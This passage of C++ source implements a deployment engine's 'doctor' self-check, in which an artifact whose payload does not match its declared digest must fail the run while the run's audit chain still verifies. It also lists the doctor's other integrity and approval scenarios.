struct Mismatch : workflows::RunObserver {
    // The state doubles as the run loop's observer, so the loop's reports land in this same
    // object.
    explicit Mismatch(const fs::path& root) : adapter(root) {}
    Timestamp now = Timestamp::now();
    DeployTarget target = doctor_target();
    // The declared digest and the payload come from different strings, so the digests cannot
    // match.
    ReleaseArtifact artifact = artifact_of("the bytes this artifact record actually declares", now);
    ArtifactPayload payload = payload_of("these bytes do not match that declared digest");
    DeploymentPlan plan;
    SigningKey key = SigningKey::generate();
    DeploymentRun run;
    // Rooted at the section's scratch path.
    LocalFilesystemAdapter adapter;

    // What the run loop reported, step by step.
    std::vector<StepOutcome> outcomes;
    // Each entry is the run's status after one recorded step, kept in step order.
    std::vector<RunStatus> status_after;
    // Appended once per executed step, in step order; index 0 is `ValidateTarget` and index 1 is
    // `ApplyArtifact`.
    void step_done(std::uint64_t, const DeploymentStepKind&, const StepOutcome& outcome) override {
        outcomes.push_back(outcome);
    }
    // Records the status the run had right after each step was recorded.
    void step_recorded(const DeploymentRun& recorded) override { status_after.push_back(recorded.status); }
};

// The plan is drafted, approved and started at build time, so the first check can run the whole
// plan.
Checks digest_mismatch_run(const fs::path& scratch, const RecordStepOutcome& record_step_outcome) {
    auto s = std::make_shared<Mismatch>(scratch);
    // Two steps: a target check, then applying the artifact whose payload does not match.
    auto plan = draft_plan(TenantId::generate(), WorkspaceId::generate(), EnvironmentType::Sandbox,
                           ManifestId::generate(), {ValidateTarget{}, ApplyArtifact{s->artifact.id}}, s->now);
    VOREL_TRY(plan);
    s->plan = std::move(*plan);
    // Approved directly: this section is about the run, not the gate.
    s->plan.status = PlanStatus::Approved;
    auto run = start_run(s->plan, s->key, s->now);
    VOREL_TRY(run);
    s->run = std::move(*run);

    return std::vector<Check>{
        {"validate_target applies cleanly, run keeps going",
         [s, record_step_outcome]() -> CheckResult {
             // The whole run, through the same loop `run start` uses; the
             // checks below read what it reported. Its own verdict on the
             // chain is the last check's business.
             const workflows::FindArtifact find = [s](const ArtifactId& id) -> std::optional<workflows::StepArtifact> {
                 // Only the one artifact of this section resolves; any other id finds nothing.
                 if (id != s->artifact.id) return std::nullopt;
                 return workflows::StepArtifact{&s->artifact, s->payload};
             };
             // The result of `execute_plan` is kept only to explain an empty report. The checks
             // judge the outcomes the observer recorded, and `s->run`, which the loop updates.
             const auto executed = workflows::execute_plan(s->run, {s->plan.steps, s->target, s->adapter, find, s->key},
                                                           *s, record_step_outcome);
             // If no step was recorded, the loop's error is reported, or a fixed message if the
             // loop itself succeeded.
             if (s->status_after.empty()) return std::unexpected(executed ? "the run recorded no step" : executed.error());
             // The first step must not be Failed, and the run must still read Running after it.
             return holds_when(!std::holds_alternative<contract_run::Failed>(s->outcomes[0]) &&
                               s->status_after[0] == RunStatus::Running);
         }},
        {"the adapter refuses to write a payload that does not match its declared digest",
         [s] {
             // The size test guards index 1, which exists only if the loop reached the artifact
             // step.
             return holds_when(s->outcomes.size() > 1 && std::holds_alternative<contract_run::Failed>(s->outcomes[1]));
         }},
        {"the run itself ends Failed \u2014 it is not RunStatus::Succeeded",
         [s] { return holds_when(s->run.status == RunStatus::Failed); }},
        {"the run's audit chain still verifies even though the run failed",
         [s] { return succeeds(voreldeploy_engine::run::verify_run_integrity(s->run, s->key.verifying_key())); }},
    };
}

}  // namespace

// Sections run in this order, and only those with a label ("provenance", "lifecycle" and
// "mismatch") get a scratch path.
std::vector<Section> scenario(const RecordStepOutcome& record_step_outcome) {
    // Adapts a builder that takes no arguments to the path-taking signature by ignoring the path.
    const auto no_scratch = [](auto build) {
        return [build](const fs::path&) { return build(); };
    };
    return {
        {"-- happy path: sandbox deployment, signed manifest, approved plan --", std::nullopt,
         no_scratch([record_step_outcome] { return happy_path(record_step_outcome); })},
        {"-- refusal 1: a tampered signed manifest is rejected --", std::nullopt, no_scratch(tampered_manifest)},
        {"-- refusal 2: production promotion without an approval is refused (adapter never invoked) --", std::nullopt,
         no_scratch(production_without_approval)},
        {"-- refusal 3: a shell/command step cannot even be parsed --", std::nullopt, no_scratch(shell_step)},
        {"-- refusal 5: an unsigned or untrusted-signed policy ruleset is refused; a trusted signature is required "
         "but still not sufficient alone --",
         "provenance", ruleset_provenance},
        {"-- real adapter: local filesystem materialise / verify / corrupt-detect / rollback --", "lifecycle",
         adapter_lifecycle},
        // Numbered 4 among the refusals, but it runs last.
        {"-- refusal 4: an artifact digest mismatch fails the run closed, not just the step --", "mismatch",
         [record_step_outcome](const fs::path& scratch) { return digest_mismatch_run(scratch, record_step_outcome); }},
    };
}

}  // namespace razavovivodidi::doctor

namespace razavovivodidi::commands {

// The arguments are not read. The engine's own recorder and the system scratch parent are handed
// to the runner, and its result is the command's result.
CommandResult doctor(const DoctorArgs&, std::ostream& out) {
    const auto sections = doctor::scenario(voreldeploy_engine::run::record_step_outcome);
    return doctor::run_sections(out, sections, doctor::system_scratch_parent);
}

}  // namespace razavovivodidi::commands
